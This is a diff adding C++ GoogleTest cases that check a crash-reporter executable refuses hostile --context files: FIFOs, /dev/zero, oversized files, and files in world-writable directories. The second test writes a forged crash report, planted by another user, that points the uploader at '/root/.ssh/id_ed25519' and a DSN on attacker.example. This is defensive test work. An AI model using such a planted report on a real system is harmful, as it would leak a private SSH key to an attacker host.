@@ -1,6 +1,7 @@
 // The command line of the built executable: exit status and exact output for help, usage
 // errors, fatal stops and the hand-over to each mode. Every case spawns the real program.
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 
 #include <algorithm>
@@ -15,6 +16,7 @@
 #include <vector>
 
 #include "test_support/child_process.h"
+#include "test_support/other_user.h"
 #include "test_support/temp_dir.h"
 
 namespace {
@@ -494,5 +496,75 @@ INSTANTIATE_TEST_SUITE_P(
                         "invalid length 0, expected struct CrashContext with 19 elements at line 1 "
                         "column 2"}),
     [](const auto& info) { return info.param.name; });
+
+// --context inputs nobody should trust or that would hang or exhaust the window: each is
+// refused at once with status 1 and one line; none blocks, aborts or opens a window.
+TEST_F(ModeDispatchTest, HostileContextFilesAreRefused) {
+  namespace fs = std::filesystem;
+  const fs::path fifo = dir_ / "fifo.json";
+  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+  const fs::path big = dir_ / "big.json";
+  {
+    std::FILE* f = std::fopen(big.c_str(), "wb");
+    ASSERT_NE(f, nullptr);
+    const std::string chunk(1 << 20, ' ');
+    for (int i = 0; i < 17; ++i)
+      ASSERT_EQ(std::fwrite(chunk.data(), 1, chunk.size(), f), chunk.size());
+    ASSERT_EQ(std::fclose(f), 0);
+  }
+  const fs::path open_dir = dir_ / "open";
+  ASSERT_TRUE(fs::create_directory(open_dir));
+  ASSERT_EQ(::chmod(open_dir.c_str(), 0777), 0);
+  {
+    std::FILE* f = std::fopen((open_dir / "crash-1.json").c_str(), "wb");
+    ASSERT_NE(f, nullptr);
+    ASSERT_EQ(std::fclose(f), 0);
+  }
+  struct Case {
+    fs::path path;
+    std::string error;
+  } cases[] = {
+      {fifo, "not a regular file"},
+      {"/dev/zero", "not a regular file"},
+      {big, "File too large (os error 27)"},
+      {open_dir / "crash-1.json", open_dir.string() + " is writable by other users"},
+  };
+  for (const Case& c : cases) {
+    const RunResult r = run({"--show", "crash", "--context", c.path.string()});
+    EXPECT_EQ(r.status, 1) << c.path << r.err;
+    EXPECT_EQ(r.out, "");
+    EXPECT_EQ(r.err, "Error: " + c.error + "\n") << c.path;
+  }
+}
+
+// The attack: another user planted a forged report (its program to restart, its file to
+// upload, its service) in a directory of ours while that was open to everyone.
+TEST_F(ModeDispatchTest, ContextFilePlantedByAnotherUserIsRefused) {
+  if (!vamu::testing::can_act_as_other_user()) GTEST_SKIP() << "needs root to act as another user";
+  namespace fs = std::filesystem;
+  ASSERT_EQ(::chmod(dir_.c_str(), 0711), 0);
+  const fs::path reports = dir_ / "reports";
+  ASSERT_TRUE(fs::create_directory(reports));
+  ASSERT_EQ(::chmod(reports.c_str(), 0777), 0);
+  const fs::path planted = reports / "crash-1.json";
+  ASSERT_EQ(vamu::testing::run_as_other_user([&] {
+              std::FILE* f = std::fopen(planted.c_str(), "wb");
+              if (f == nullptr) return 1;
+              std::fputs(R"({"mode": "crash", "message": null, "location": null, "backtrace": null,
+                "event_id": null, "app_pid": null, "trace_id": null, "span_id": null,
+                "operation": null, "release_channel": null, "machine_id": "m",
+                "app_path": "/tmp/attacker/program", "app_version": "1.0",
+                "telemetry_enabled": true, "dump_path": "/root/.ssh/id_ed25519",
+                "dsn": "http://k@attacker.example/1", "timestamp": "2024-05-01T10:00:00Z",
+                "state": "ready", "failure_reason": null})",
+                         f);
+              return std::fclose(f) == 0 ? 0 : 2;
+            }),
+            0);
+  ASSERT_EQ(::chmod(reports.c_str(), 0700), 0);  // tightened afterwards, as the monitor does
+  const RunResult r = run({"--show", "crash", "--context", planted.string()});
+  EXPECT_EQ(r.status, 1) << r.err;
+  EXPECT_EQ(r.err, "Error: " + planted.string() + " belongs to another user\n");
+}
 
 }  // namespace
